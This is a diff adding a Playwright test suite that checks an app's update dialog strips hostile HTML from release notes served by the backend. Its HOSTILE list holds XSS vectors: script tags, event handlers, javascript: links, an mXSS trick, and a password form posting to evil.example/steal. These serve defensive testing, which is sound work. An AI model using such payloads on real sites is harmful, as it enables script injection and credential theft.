@@ -1,0 +1,102 @@
+import { expect, test, type Page } from '@playwright/test'
+import { agreeToPrivacyPrompt } from './support'
+
+/**
+ * The update dialog's release notes are backend HTML. Each case is served as the version check's
+ * answer to the built app in Chromium, and the notes are read back from the dialog as drawn.
+ */
+async function drawNotes(page: Page, content: string): Promise<string> {
+  await page.route('**/api/v1/appVersion/checkNew', (route) =>
+    route.fulfill({
+      contentType: 'application/json',
+      body: JSON.stringify({ code: 200, message: '', data: { versionNumber: '9.0.0', forceUpdate: false, content, url: '/x.apk' } }),
+    }),
+  )
+  await page.goto('/')
+  const notes = page.getByTestId('release-notes').locator('.update-dialog__font')
+  await expect(notes).toBeAttached()
+  return notes.innerHTML()
+}
+
+const remoteRequests: string[] = []
+test.beforeEach(async ({ page }) => {
+  remoteRequests.length = 0
+  await agreeToPrivacyPrompt(page)
+  await page.addInitScript(() => {
+    ;(window as unknown as { __ran: string[] }).__ran = []
+  })
+  page.on('request', (request) => {
+    if (!request.url().startsWith('http://127.0.0.1')) remoteRequests.push(request.url())
+  })
+})
+
+/** Everything that must not survive: no element or attribute that could run, load or restyle anything. */
+async function expectInert(page: Page, html: string): Promise<void> {
+  expect(html).not.toMatch(/<(script|iframe|form|input|button|img|svg|math|style|a|object|embed|link|meta|video|audio|textarea|select)\b/i)
+  expect(html).not.toMatch(/\s(on\w+|style|href|src|action|formaction|xlink:href|class|id)=/i)
+  expect(html).not.toMatch(/javascript:/i)
+  expect(await page.evaluate(() => (window as unknown as { __ran: string[] }).__ran)).toEqual([])
+  expect(remoteRequests).toEqual([])
+}
+
+const ran = (name: string) => `window.__ran.push('${name}')`
+
+const HOSTILE: [string, string][] = [
+  ['a script', `<p>新版本</p><script>${ran('script')}</script>`],
+  ['an event handler', `<p onclick="${ran('onclick')}" onmouseover="${ran('hover')}">点这里</p>`],
+  ['a broken picture with onerror', `<img src="x" onerror="${ran('onerror')}">`],
+  ['a javascript: link', `<a href="javascript:${ran('link')}">详情</a>`],
+  ['a frame', `<iframe src="https://evil.example/frame"></iframe><iframe srcdoc="<script>${ran('srcdoc')}</script>"></iframe>`],
+  ['a form', `<form action="https://evil.example/steal"><input name="password"><button formaction="javascript:${ran('form')}">提交</button></form>`],
+  ['a remote picture', `<img src="https://evil.example/track.png"><p style="background:url(https://evil.example/bg.png)">背景</p>`],
+  ['a style element and attribute', `<style>body{display:none}</style><p style="position:fixed;inset:0">遮挡</p>`],
+  ['inline SVG', `<svg onload="${ran('svg')}"><script>${ran('svgscript')}</script><a xlink:href="javascript:${ran('svglink')}"><text>x</text></a></svg>`],
+  ['an object and embed', `<object data="https://evil.example/a.swf"></object><embed src="https://evil.example/b.swf">`],
+  ['markup hidden in a font element', `<font size="3" color="red" face="x" onmouseover="${ran('font')}" style="color:red">字</font>`],
+  ['a nested mutation trick', `<p><noscript><p title="</noscript><img src=x onerror=${ran('mxss')}>"></noscript></p>`],
+  ['classes and ids that could borrow the app’s styles', `<p class="update-dialog__mask" id="app">样式</p>`],
+]
+
+for (const [name, content] of HOSTILE) {
+  test(`release notes with ${name} come out inert`, async ({ page }) => {
+    const html = await drawNotes(page, content)
+    await expectInert(page, html)
+  })
+}
+
+const HARMLESS: [string, string, string][] = [
+  ['paragraphs and line breaks', '<p>第一行<br>第二行</p><p>第二段</p>', '<p>第一行<br>第二行</p><p>第二段</p>'],
+  ['lists', '<ul><li>修复</li></ul><ol><li>优化</li></ol>', '<ul><li>修复</li></ul><ol><li>优化</li></ol>'],
+  ['strong and emphasis', '<strong>重要</strong><b>粗</b><em>强调</em><i>斜</i>', '<strong>重要</strong><b>粗</b><em>强调</em><i>斜</i>'],
+  ['the font element with its size', '<font size="2">小字</font><font size="+1">大字</font>', '<font size="2">小字</font><font size="+1">大字</font>'],
+  ['the font size without the rest', '<font size="4" color="red">红</font>', '<font size="4">红</font>'],
+  ['a font size out of range', '<font size="100px">字</font>', '<font>字</font>'],
+  ['plain text with entities', '1 &lt; 2 &amp; 3', '1 &lt; 2 &amp; 3'],
+]
+
+for (const [name, content, expected] of HARMLESS) {
+  test(`release notes keep ${name}`, async ({ page }) => {
+    expect(await drawNotes(page, content)).toBe(expected)
+    expect(remoteRequests).toEqual([])
+  })
+}
+
+test('long release notes scroll within their box while the buttons stay drawn above them', async ({ page }) => {
+  const content = Array.from({ length: 30 }, (_, index) => `<p>第${index + 1}条更新说明</p>`).join('')
+  await drawNotes(page, content)
+  await page.locator('#splash').waitFor({ state: 'detached' })
+  const box = page.getByTestId('release-notes')
+  const { scrollHeight, clientHeight } = await box.evaluate((element) => ({ scrollHeight: element.scrollHeight, clientHeight: element.clientHeight }))
+  expect(clientHeight).toBe(150)
+  expect(scrollHeight).toBeGreaterThan(clientHeight)
+  const later = page.getByText('以后再说')
+  const laterBox = await later.boundingBox()
+  if (!laterBox) throw new Error('no postpone button drawn')
+  const onTop = await page.evaluate(
+    ([x, y]) => document.elementFromPoint(x, y)?.textContent ?? '',
+    [laterBox.x + laterBox.width / 2, laterBox.y + laterBox.height / 2] as const,
+  )
+  expect(onTop).toBe('以后再说')
+  await box.evaluate((element) => element.scrollTo(0, element.scrollHeight))
+  await expect(page.getByText('第30条更新说明')).toBeInViewport()
+})
